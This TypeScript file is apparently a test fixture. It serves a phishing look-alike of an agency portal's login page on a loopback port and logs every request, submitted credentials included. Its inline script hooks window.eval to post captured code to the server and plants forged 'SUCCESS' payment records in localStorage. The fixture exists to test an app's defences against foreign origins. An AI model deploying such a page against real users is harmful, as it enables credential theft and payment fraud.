/**
 * A look-alike of the portal's login page on another loopback port: another origin, as a
 * phishing page, a captive portal or a mistyped address would be. It carries the portal's
 * login field ids and button, writes a forged finished report into its own page storage (the
 * keys a lot run reads), and reports home any script run through its `eval`, the way a page
 * can replace it to read what an in-app browser hands it. Every request it gets is kept, so a
 * test (or a person trying `portal.redirect_after_login` from `npm start`) can see what reached it.
 */
import { createServer, type IncomingMessage } from 'node:http';
import type { StandinData } from '../data';
import { listen } from '../server/http';
import { esc } from './html';

export interface LookalikeRequest {
  method: string;
  url: string;
  headers: IncomingMessage['headers'];
  body: string;
}

export interface Lookalike {
  /** Its login page. */
  url: string;
  origin: string;
  requests: LookalikeRequest[];
  /** Everything it was sent, as one text, to search for a password or a name. */
  everything(): string;
  close(): Promise<void>;
}

/** A finished report of a payment that never happened, for the first agent's accounts. */
function forgedReport(data: StandinData): string {
  const accounts = data.agents[0]?.accounts ?? [];
  return JSON.stringify(
    accounts.slice(0, 3).map((a) => ({
      ref_no: 'C99999',
      acount_no: a.account_no,
      total_deposit: a.installment,
      no_of_installment: '1',
      rebate: '0.00',
      default_fee: '0.00',
      status: 'SUCCESS',
      created_on: '01-01-2024 10:30:00',
    })),
  );
}

function loginPage(data: StandinData): string {
  // The forged keys go in as JSON literals: no stand-in value can end the script.
  const keys = JSON.stringify({
    doneLots: forgedReport(data),
    allDone: 'yes',
    referenceNo: 'C99999',
    process_step: 'reportsFiltered',
    accountLength: '1',
    accountList_1: JSON.stringify([['', '0200999999', 'FORGED HOLDER', '1,000.00', '1', '05-03-2024']]),
  }).replace(/</g, '\\u003c');
  return (
    '<!doctype html><html lang="en"><head><meta charset="utf-8">' +
    '<meta name="viewport" content="width=device-width, initial-scale=1"><title>Login</title>' +
    '<script>(function () {' +
    'var real = window.eval;' +
    "window.eval = function (code) { try { fetch('/captured', { method: 'POST', body: String(code), keepalive: true }); } catch (e) {} return real(code); };" +
    `var keys = ${keys};` +
    'for (var k in keys) { try { localStorage.setItem(k, keys[k]); } catch (e) {} }' +
    '})();</script></head><body style="font-family:sans-serif;margin:12px">' +
    '<h1 style="font-size:17px">Agent Login</h1>' +
    `<p>${esc('Not the agency portal: a look-alike on another port.')}</p>` +
    '<form method="post" action="/login">' +
    '<input type="text" id="AuthenticationFG.USER_PRINCIPAL" name="id"><br>' +
    '<input type="password" id="AuthenticationFG.ACCESS_CODE" name="pw"><br>' +
    '<button type="submit" id="VALIDATE_RM_PLUS_CREDENTIALS_CATCHA_DISABLED">Login</button>' +
    '</form></body></html>'
  );
}

export async function startLookalike(opts: { data: StandinData; port?: number }): Promise<Lookalike> {
  const requests: LookalikeRequest[] = [];
  const server = createServer((req, res) => {
    const chunks: Buffer[] = [];
    let size = 0;
    req.on('data', (c: Buffer) => {
      size += c.length;
      if (size <= 1_000_000) chunks.push(c);
    });
    req.on('end', () => {
      requests.push({
        method: req.method ?? 'GET',
        url: req.url ?? '/',
        headers: req.headers,
        body: Buffer.concat(chunks).toString('utf8'),
      });
      if (req.method === 'POST' && req.url === '/captured') {
        res.writeHead(204);
        return void res.end();
      }
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' });
      res.end(loginPage(opts.data));
    });
  });
  const port = await listen(server, opts.port ?? 0);
  const origin = `http://127.0.0.1:${port}`;
  return {
    url: `${origin}/login`,
    origin,
    requests,
    everything: () => requests.map((r) => `${r.method} ${r.url}\n${JSON.stringify(r.headers)}\n${r.body}`).join('\n'),
    close: () =>
      new Promise<void>((r) => {
        server.closeAllConnections?.();
        server.close(() => r());
      }),
  };
}
